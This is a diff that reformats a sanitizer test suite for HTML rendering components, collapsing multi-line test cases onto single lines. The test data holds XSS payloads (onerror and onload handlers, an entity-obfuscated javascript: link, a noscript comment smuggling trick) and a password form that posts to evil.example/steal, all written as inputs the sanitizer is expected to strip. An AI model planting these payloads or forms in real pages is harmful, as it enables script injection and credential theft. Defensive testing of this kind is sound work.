@@ -24,10 +24,7 @@ describe('renderHtml', () => {
       ['an image error handler', '<img src=x onerror=alert(1)//>'],
       ['an svg load handler', '<svg><g/onload=alert(2)//<p>'],
       ['a javascript: link hidden by an entity tab', '<a href="jav&#x09;ascript:alert(5)">x</a>'],
-      [
-        'a handler smuggled through a noscript comment',
-        '<b><noscript><!-- </noscript><img src=x onerror=alert(7) --></noscript>',
-      ],
+      ['a handler smuggled through a noscript comment', '<b><noscript><!-- </noscript><img src=x onerror=alert(7) --></noscript>'],
     ])('%s', (_name, payload) => {
       const box = rendered(payload);
       const attributes = attributeValues(box);
@@ -49,9 +46,7 @@ describe('renderHtml', () => {
     });
 
     it('drops a password form with its controls and button text', () => {
-      const box = rendered(
-        '<form action="https://evil.example/steal"><input type="password"><button>Log in</button></form>',
-      );
+      const box = rendered('<form action="https://evil.example/steal"><input type="password"><button>Log in</button></form>');
       expect(box.querySelector('form, input, button')).toBeNull();
       expect(box.textContent).not.toContain('Log in');
       expect(box.innerHTML).not.toContain('evil.example');
@@ -83,12 +78,7 @@ describe('renderHtml', () => {
     it('keeps headings, paragraphs, lists and emphasis as written', () => {
       const box = rendered(html);
       expect(box.querySelector('h2')?.textContent).toBe('Bodyweight sprint');
-      expect([...box.querySelectorAll('b, i, em, strong')].map((e) => e.textContent)).toEqual([
-        'squats',
-        'push-ups',
-        'fast',
-        'clean',
-      ]);
+      expect([...box.querySelectorAll('b, i, em, strong')].map((e) => e.textContent)).toEqual(['squats', 'push-ups', 'fast', 'clean']);
       expect([...box.querySelectorAll('ul > li')].map((e) => e.textContent)).toEqual(['one', 'two']);
       expect(box.querySelectorAll('ol > li')).toHaveLength(1);
     });
@@ -122,14 +112,8 @@ describe('renderFragment', () => {
     ['an image error handler', '<img src=x onerror=alert(1)//>'],
     ['an svg load handler', '<svg><g/onload=alert(2)//<p>'],
     ['a javascript: link hidden by an entity tab', '<a href="jav&#x09;ascript:alert(5)">x</a>'],
-    [
-      'a handler smuggled through a noscript comment',
-      '<b><noscript><!-- </noscript><img src=x onerror=alert(7) --></noscript>',
-    ],
-    [
-      'a password form',
-      '<form action="https://evil.example/steal"><input type="password"><button>Log in</button></form>',
-    ],
+    ['a handler smuggled through a noscript comment', '<b><noscript><!-- </noscript><img src=x onerror=alert(7) --></noscript>'],
+    ['a password form', '<form action="https://evil.example/steal"><input type="password"><button>Log in</button></form>'],
     ['a select with its texts', '<p>keep</p><select name="s"><option>one</option></select>'],
     ['a style sheet', '<p>x</p><style>body{display:none}</style>'],
     ['a link', '<p>More on <a href="https://www.example.org/blog">our blog</a>.</p>'],
@@ -199,9 +183,7 @@ describe('ServerHtml', () => {
     document.body.append(host);
     const html = ref('<p>one</p>');
     // A parent whose text changes, as a screen's reply arrives after the first draw.
-    createApp(() => h(ServerHtml, { html: html.value }))
-      .provide(SERVICES, w.services)
-      .mount(host);
+    createApp(() => h(ServerHtml, { html: html.value })).provide(SERVICES, w.services).mount(host);
     await nextTick();
     html.value = '<p>two</p><img src=x onerror=alert(1)//>';
     await nextTick();
